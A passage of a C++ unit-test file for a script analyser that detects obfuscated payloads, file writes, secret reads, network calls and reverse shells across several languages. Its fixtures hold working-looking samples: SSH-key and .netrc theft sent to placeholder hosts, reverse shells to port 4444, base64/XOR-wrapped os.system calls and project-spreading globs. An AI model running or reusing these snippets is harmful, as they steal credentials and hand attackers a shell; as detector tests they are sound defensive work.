    std::string nested = "os.system('" + kCommand + "')";
    for (int i = 0; i < 12; ++i) {
        // Each round puts the previous program, base64-encoded, inside exec of its decoding. The
        // os.system call ends up twelve decodings deep, and the text grows by about a third per
        // round.
        nested = "exec(base64.b64decode('" + b64(nested) + "'))";
    }
    // Each program is read as each of the seven listed languages. Groovy is not among them.
    for (const Language language :
         {Language::python, Language::perl, Language::ruby, Language::javascript, Language::php,
          Language::kotlin, Language::swift}) {
        for (const auto& program : programs) {
            const Reading reading = read(program, language, decode);
            // Whatever the text, the count of runs must stay within the default Limits' runs
            // bound.
            EXPECT_LE(reading.runs.size(), Limits{}.runs);
        }
    }
    // Interpolations nested past the lexer's depth are read as text, and the reading says so.
    for (const auto& [language, open] : std::vector<std::pair<Language, std::string>>{
             {Language::ruby, "#{\""}, {Language::javascript, "${`"}, {Language::swift, "\\(\""}}) {
        // The text starts with the opener's last character, a quote or backquote, so the first
        // opener sits inside a string. For Ruby, x = " is followed by #{" a hundred times, each
        // interpolation opening another string.
        std::string layered = "x = " + open.substr(open.size() - 1);
        for (int n = 0; n < 100; ++n) {
            layered += open;
        }
        // A hundred levels must set cut. Only the first 12 characters are printed on failure, to
        // keep the message short.
        EXPECT_TRUE(read(layered, language, decode).cut) << layered.substr(0, 12);
    }
    const Reading deep = read(nested, Language::python, decode);
    // The twelve-layer program from above. Every run found must have a depth no greater than
    // Limits{}.depth; the loop checks nothing if no run is found.
    for (const script::Run& run : deep.runs) {
        EXPECT_LE(run.depth, Limits{}.depth);
    }
    // Ten thousand of Swift's `try` nest nothing: the call after them, and the one after that
    // statement, are read.
    std::string tries;
    // 10,000 copies of "try " put 40,000 characters of prefixes before f(). The Process setup in
    // the statements after it must still yield kCommand as the last run.
    for (int n = 0; n < 10000; ++n) {
        tries += "try ";
    }
    // The shell call sits after the long statement, so it is found only if reading that statement
    // leaves the reader able to go on.
    const Reading swift =
        read("import Foundation\nlet x = " + tries +
                 "f()\nlet p = Process()\np.executableURL = URL(fileURLWithPath: \"/bin/sh\")\n"
                 "p.arguments = [\"-c\", \"" +
                 kCommand + "\"]\ntry p.run()\n",
             Language::swift, decode);
    ASSERT_FALSE(swift.runs.empty());
    EXPECT_EQ(swift.runs.back().code.text, kCommand);
}

// XOR trials over a large value at every line, each of which reads as text, leave the budget
// for the payload at the end; brackets nested deep, each holding XORs, are read once.
TEST(ScriptReader, XorTrialsSpendNoBudgetALaterPayloadNeeds) {
    // The same payload ends both programs. Its base64 text is kCommand XORed with 42 ('*', 0x2a),
    // and the reader must undo both steps to reach kCommand.
    const std::string payload =
        "import base64, os\nos.system(bytes(b ^ 42 for b in "
        "base64.b64decode('" +
        b64(xorText(kCommand, "*")) + "')).decode())\n";
    // The first program holds a 327,680-character string in d, then XORs it in 60 calls. The
    // second wraps 3,000 string XORs in 150 nested calls. If trying to decode these spent the
    // reader's budget, the final payload would be missing or left undecoded.
    const std::vector<std::string> programs = {
        "d = '" + repeated("abcd ", 1 << 16) + "'\n" + repeated("f(d ^ g(1, 2, 3))\n", 60) +
            payload,
        repeated("f(", 150) + repeated("'abcdefghijkl' ^ 1, ", 3000) + repeated(")", 150) + "\n" +
            payload,
    };
    for (const std::string& program : programs) {
        const Reading reading = read(program, Language::python, decode);
        // ASSERT first, so back() is read only when a run exists. The text must be the fully
        // decoded command, not just any run.
        ASSERT_FALSE(reading.runs.empty());
        EXPECT_EQ(reading.runs.back().code.text, kCommand);
    }
}

// An interpreter name with a version suffix maps to its language. A name that merely begins with a
// known one, such as pythonista, gives nullopt, as does an interpreter not in the list.
TEST(ScriptReader, InterpretersByName) {
    EXPECT_EQ(languageOf("python3.11"), Language::python);
    EXPECT_EQ(languageOf("perl5.30"), Language::perl);
    EXPECT_EQ(languageOf("node"), Language::javascript);
    EXPECT_EQ(languageOf("php"), Language::php);
    EXPECT_EQ(languageOf("ruby"), Language::ruby);
    EXPECT_EQ(languageOf("kotlinc"), Language::kotlin);
    EXPECT_EQ(languageOf("groovy"), Language::groovy);
    EXPECT_EQ(languageOf("pythonista"), std::nullopt);
    EXPECT_EQ(languageOf("osascript"), std::nullopt);
}

// The files a program writes, with the known parts of their paths and what goes in them.
TEST(ScriptReader, FindsTheFilesAProgramWrites) {
    // Each row: a program, the resolved path of its single write, the content expected, and
    // whether the file is opened to append.
    const struct {
        const char* name;
        Language language;
        std::string program;
        std::string path;
        std::string content;  // empty: not a text the reader follows
        // Set for Python's 'a', Perl's '>>' and Ruby's 'a' modes. Writes that replace the file,
        // like '>' or write_text, leave it false.
        bool append;
    } cases[] = {
        {"python open for writing", Language::python,
         "import os\nopen(os.path.expanduser('~/.zshrc'), 'a').write('x')\n", "~/.zshrc", "", true},
        {"python pathlib", Language::python,
         "from pathlib import Path\nPath('/tmp/a.sh').write_text('echo hi')\n", "/tmp/a.sh",
         "echo hi", false},
        {"python copy", Language::python, "import shutil\nshutil.copy('a.plist', '/tmp/b.plist')\n",
         "/tmp/b.plist", "", false},
        {"perl three-argument open", Language::perl,
         "open(my $f, '>>', \"$ENV{HOME}/.bash_profile\") or die;\n", "${HOME}/.bash_profile", "",
         true},
        {"perl two-argument open", Language::perl, "open(F, \">/tmp/x.sh\");\n", "/tmp/x.sh", "",
         false},
        {"ruby File.write", Language::ruby, "File.write('/tmp/x.sh', 'echo hi')\n", "/tmp/x.sh",
         "echo hi", false},
        {"ruby File.open with File.join", Language::ruby,
         "File.open(File.join('/Users/x', '.zshrc'), 'a') { |f| f.puts 'x' }\n", "/Users/x/.zshrc",
         "", true},
        {"node writeFileSync", Language::javascript,
         "require('fs').writeFileSync('/tmp/h', Buffer.from('aGk=', 'base64'))\n", "/tmp/h", "hi",
         false},
        {"php file_put_contents", Language::php, "<?php file_put_contents('/tmp/p', 'x');",
         "/tmp/p", "x", false},
        {"kotlin File.writeText", Language::kotlin, "File(\"/tmp/k\").writeText(\"k\")\n", "/tmp/k",
         "k", false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const Reading reading = read(c.program, c.language, decode);
        // Exactly one write per program. A copy counts by its destination, File.join's parts are
        // joined with '/', and Perl's $ENV{HOME} appears as ${HOME} in the path.
        ASSERT_EQ(reading.writes.size(), 1u);
        const Write& write = reading.writes.front();
        EXPECT_EQ(write.path.text, c.path);
        // content.unknown must match an empty expected content. When the reader cannot follow the
        // text, as with a chained write() or a block's puts, unknown is set and the text is not
        // compared.
        EXPECT_EQ(write.content.unknown, c.content.empty());
        if (!c.content.empty()) {
            // Only followed contents are compared. The Node row's content passes through base64
            // before it is checked.
            EXPECT_EQ(write.content.text, c.content);
        }
        EXPECT_EQ(write.append, c.append);
    }
    // Reading a file is no write.
    EXPECT_TRUE(read("open('/etc/hosts').read()\n", Language::python, decode).writes.empty());
    // Opening for reading, whether by Python's default mode or Ruby's File.read, must add no
    // write.
    EXPECT_TRUE(read("File.read('/tmp/x')\n", Language::ruby, decode).writes.empty());
}

// What each language's program does beyond running code: reads where secrets are kept, calls
// the network, looks for other projects and edits project files.
TEST(ScriptReader, CapabilitiesInEveryLanguage) {
    const struct {
        const char* name;
        Language language;
        std::string program;
        // Four independent flags per row. A program may set several, as the Python key theft both
        // reads a secret path and sends it over the network.
        bool readsSecrets, fetches, searchesProjects, editsProjects;
    } cases[] = {
        {"python steals a key", Language::python,
         "import os, urllib.request\nk = open(os.path.expanduser('~/.ssh/id_rsa')).read()\n"
         "urllib.request.urlopen('https://c.example.invalid/u', k.encode())\n",
         true, true, false, false},
        {"perl reads cloud credentials", Language::perl,
         "open(my $f, '<', \"$ENV{HOME}/.aws/credentials\");\n", true, false, false, false},
        {"ruby fetches", Language::ruby,
         "require 'net/http'\nNet::HTTP.get(URI('https://c.example.invalid/a'))\n", false, true,
         false, false},
        {"node reads browser cookies", Language::javascript,
         "require('fs').readFileSync(require('os').homedir() + "
         "'/Library/Application Support/Google/Chrome/Default/Cookies')\n",
         true, false, false, false},
        {"php posts", Language::php,
         "<?php file_get_contents('https://c.example.invalid/u?k=' . "
         "file_get_contents(getenv('HOME') . '/.netrc'));",
         true, true, false, false},
        {"ruby spreads with the xcodeproj gem", Language::ruby,
         "Dir.glob(File.expand_path('~/**/*.xcodeproj')).each { |p| "
         "Xcodeproj::Project.open(p).save }\n",
         false, false, true, true},
        {"python spreads with writes", Language::python,
         "import glob, os\nfor p in "
         "glob.glob(os.path.expanduser('~/*/*.xcodeproj/project.pbxproj')):"
         "\n  open(p, 'a').write('x')\n",
         false, false, true, false},
        {"kotlin reads a key", Language::kotlin,
         "val k = File(System.getProperty(\"user.home\") + \"/.ssh/id_ed25519\").readText()\n",
         true, false, false, false},
        {"swift fetches", Language::swift,
         "let d = try Data(contentsOf: URL(string: \"https://c.example.invalid/a\")!)\n", false,
         true, false, false},
        {"an ordinary generator", Language::python,
         "import json\njson.dump({'v': 1}, open('Sources/Generated/v.json', 'w'))\n", false, false,
         false, false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const Reading reading = read(c.program, c.language, decode);
        // Every flag is compared in every row, so the expected falses count as much as the trues.
        // The ordinary generator writes a JSON file, yet must set none.
        EXPECT_EQ(reading.readsSecrets, c.readsSecrets);
        EXPECT_EQ(reading.fetches, c.fetches);
        EXPECT_EQ(reading.searchesProjects, c.searchesProjects);
        EXPECT_EQ(reading.editsProjects, c.editsProjects);
    }
}

// A connection the program opens, and its standard streams joined to a descriptor: together a
// shell driven from the network, in whichever language it is written.
TEST(ScriptReader, ConnectionsAndJoinedStreamsInEveryLanguage) {
    const struct {
        const char* name;
        Language language;
        std::string program;
        // connects and joins are checked separately. The SQLite row connects without joining
        // streams, and the Perl stderr row joins streams without connecting.
        bool connects, joins;
    } cases[] = {
        {"python dup2 and an interactive shell", Language::python,
         "import socket,subprocess,os\ns=socket.socket()\ns.connect(('h.example.invalid',4444))\n"
         "os.dup2(s.fileno(),0)\nsubprocess.call(['/bin/sh','-i'])\n",
         true, true},
        {"python pty", Language::python,
         "import socket,pty\ns=socket.create_connection(('h.example.invalid',4444))\n"
         "pty.spawn('/bin/bash')\n",
         true, true},
        {"perl duplicating opens", Language::perl,
         "use Socket;socket(S,PF_INET,SOCK_STREAM,0);connect(S,$a);open(STDIN,\">&S\");"
         "exec(\"/bin/sh -i\");\n",
         true, true},
        {"ruby descriptors in a shell's command line", Language::ruby,
         "f=TCPSocket.open('h.example.invalid',4444).to_i\n"
         "exec sprintf('/bin/sh -i <&%d >&%d 2>&%d',f,f,f)\n",
         true, true},
        {"php fsockopen", Language::php,
         "<?php $s=fsockopen('h.example.invalid',4444);exec('/bin/sh -i <&3 >&3 2>&3');", true,
         true},
        {"node pipes a shell's streams", Language::javascript,
         "var net=require('net'),cp=require('child_process'),sh=cp.spawn('/bin/sh',[]);\n"
         "var c=new net.Socket();c.connect(4444,'h.example.invalid',function(){c.pipe(sh.stdin);"
         "sh.stdout.pipe(c);});\n",
         true, true},
        {"a database connection", Language::python,
         "import sqlite3\nc=sqlite3.connect('cache.db')\nprint(c)\n", true, false},
        {"stderr to stdout", Language::perl, "open(STDERR, \">&STDOUT\");\nprint 1;\n", false,
         true},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const Reading reading = read(c.program, c.language, decode);
        EXPECT_EQ(reading.connects, c.connects);
        // A nonzero stdioJoinLine means a join was found and zero means none. Only that presence
        // is tested, not which line it names.
        EXPECT_EQ(reading.stdioJoinLine != 0, c.joins);
    }
}

}  // namespace
}  // namespace quillon::analysis::script
